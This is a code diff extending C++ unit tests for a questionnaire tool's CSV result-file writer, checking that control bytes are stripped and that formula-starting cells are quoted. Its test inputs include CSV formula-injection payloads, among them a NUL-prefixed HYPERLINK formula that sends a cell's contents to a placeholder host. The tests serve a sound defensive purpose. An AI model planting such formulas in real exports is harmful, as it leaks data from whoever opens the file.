@@ -64,8 +64,8 @@ TEST(ResultFile, ColumnsComeFromTheQuestionnaireAndSpecialCellsAreQuoted) {
     EXPECT_EQ(tally::FormatResultFile(tables, 2),
               Sjis("質問,,\"a,b\",,,感想,q4,\r\n"
                    "コンピュータ名,氏名等,x,\"say \"\"hi\"\"\",表,,,\r\n"
-                   "PC01,1番,1,0,0,\"楽しい,また\",\"'\r\",\r\n"
-                   "PC02,\"a\"\"b\",0,1,,\"x\ny\",5,\r\n"));
+                   "PC01,1番,1,0,0,\"楽しい,また\",,\r\n"  // line breaks never reach a cell
+                   "PC02,\"a\"\"b\",0,1,,xy,5,\r\n"));
 }
 
 // The result file's cells as a spreadsheet reading code page 932 sees them: a lead byte takes the
@@ -115,9 +115,11 @@ TEST(ResultFile, ALeadByteWithoutItsTrailByteBecomesAQuestionMark) {
         {"lone lead byte at the end", "ab\x82", "ab?"},
         {"lead byte before a comma", "\x82,x", "\"?,x\""},
         {"lead byte before a quote", "\x9f\"", "\"?\"\"\""},
-        {"lead byte before a line feed", "\xe0\n", "\"?\n\""},
-        {"lead byte before a control byte", "\xfc\x01", "?\x01"},
-        {"two lone lead bytes", "\x81\x0a\x81", "\"?\n?\""},
+        {"lead byte before a line feed", "\xe0\n", "?"},
+        {"lead byte before a control byte", "\xfc\x01", "?"},
+        {"two lone lead bytes", "\x81\x0a\x81", "??"},
+        {"control bytes never reach a cell, TAB does", std::string("a\0b\x1a\x7f\rc\td\x1f", 11),
+         "abc\td"},
         {"whole characters stay", Sjis("表あ①ｱ"), Sjis("表あ①ｱ")},
         {"a lead byte is the trail byte of the one before", "\x81\x81\x81", "\x81\x81?"},
     };
@@ -157,14 +159,20 @@ TEST(ResultFile, AnswerTextsNeverStartAFormula) {
     tables.AnswerTable[2][2] = "\x82";  // repaired to "?" first
     tables.AnswerTable[2][6] = "=x";    // no integer, so it came from a free-text section
     tables.AnswerTable[2][11] = "\r";
+    // A spreadsheet drops a leading NUL and would take what follows for a formula.
+    tables.AnswerTable.push_back({});
+    tables.AnswerTable[3][1] = std::string("\0=HYPERLINK(\"http://x?leak=\"&B3)", 32);
+    tables.AnswerTable[3][2] = std::string("\x01\0\x7f+1", 6);
+    tables.AnswerTable[3][11] = "\x1f\x1f@x";
 
-    EXPECT_EQ(tally::FormatResultFile(tables, 3),
+    EXPECT_EQ(tally::FormatResultFile(tables, 4),
               "\x8e\xbf\x96\xe2,,=1+1,,+q,\r\n"  // 質問: the questionnaire's own texts stay
               "\x83\x52\x83\x93\x83\x73\x83\x85\x81\x5b\x83\x5e\x96\xbc,"
               "\x8e\x81\x96\xbc\x93\x99,@a,-b,,\r\n"
               "'=cmd,\"'=HYPERLINK(\"\"http://x\"\",\"\"y\"\")\",-1,+1,'@SUM(A1),\r\n"
               "'+PC,'\tname,,,'-2,\r\n"
-              "PC=3,?,'=x,,\"'\r\",\r\n");
+              "PC=3,?,'=x,,,\r\n"
+              "\"'=HYPERLINK(\"\"http://x?leak=\"\"&B3)\",'+1,,,'@x,\r\n");
 }
 
 }  // namespace
